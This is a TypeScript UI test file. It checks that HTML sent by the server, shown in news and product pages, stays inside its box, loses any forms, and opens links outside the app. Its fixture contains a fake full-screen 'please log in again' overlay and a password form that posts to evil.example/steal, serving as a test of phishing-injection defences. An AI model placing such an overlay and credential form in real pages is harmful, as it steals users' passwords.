// Server HTML is drawn in a box of its own: a layer it positions over the
// screen stays inside that box and under the title bar, its forms are gone,
// and its links open outside the app instead of replacing it.
import { describe, expect, it } from 'vitest'
import { currentRoute, drive, ready, screenshot, useApp, visible } from './harness'

const app = useApp()

const HOSTILE =
  '<p>正文第一段</p>' +
  '<div style="position:absolute;top:0;left:0;width:3000px;height:3000px;z-index:2147483647;background:#f00">账号异常，请重新登录</div>' +
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>确定</button></form>' +
  '<p><a href="https://example.com/more">了解更多</a></p>'

describe('server HTML', () => {
  it.each([
    ['a news article', '/pages/news/view?id=1', () => (app.server.ctx.db.news.find((n) => n.id === 1)!.introduce.html = HOSTILE)],
    ['a product detail', '/pages/product/view/services?id=201', () => (app.server.ctx.db.products.find((p) => p.id === 201)!.introduce.html = HOSTILE)],
  ])('in %s stays inside its box, loses its forms, and opens links outside the app', async (_, path, seed) => {
    seed()
    const { page, errors } = await app.open(path)
    await ready(page)
    const host = visible(page)
    const box = host.locator('.server-html')
    await expect.poll(() => box.innerText(), { timeout: 10000 }).toContain('正文第一段')
    expect(await host.locator('input, textarea, form').count()).toBe(0)
    await screenshot(page, `server-html-${path.split('?')[0].split('/').pop()}`)

    // what lies at the top of the screen and in its middle is the app's, not the layer
    const atPoints = await page.evaluate(() =>
      [
        [20, 20],
        [187, 400],
      ].map(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.server-html')),
    )
    expect(atPoints[0]).toBe(false)
    const layer = await box.evaluate((el) => {
      const outer = el.getBoundingClientRect()
      const inner = (el.querySelector('div') as HTMLElement).getBoundingClientRect()
      return { clipsWidth: el.scrollWidth > el.clientWidth, outerRight: outer.right, innerTop: inner.top, outerTop: outer.top }
    })
    // positioned from the box, not the screen
    expect(layer.innerTop).toBeGreaterThanOrEqual(layer.outerTop)
    expect(layer.outerRight).toBeLessThanOrEqual(375)

    const route = await currentRoute(page)
    // the server's own layer lies over its link too: the click is sent to the link itself
    await box.locator('a', { hasText: '了解更多' }).dispatchEvent('click')
    await expect.poll(() => page.evaluate(() => (window as unknown as { __plumoraRuntime?: unknown[] }).__plumoraRuntime)).toContainEqual({ kind: 'openURL', url: 'https://example.com/more' })
    expect(await currentRoute(page)).toBe(route)
    expect(await drive(page, (h) => h.pages().length)).toBe(1)
    expect(errors).toEqual([])
  })
})
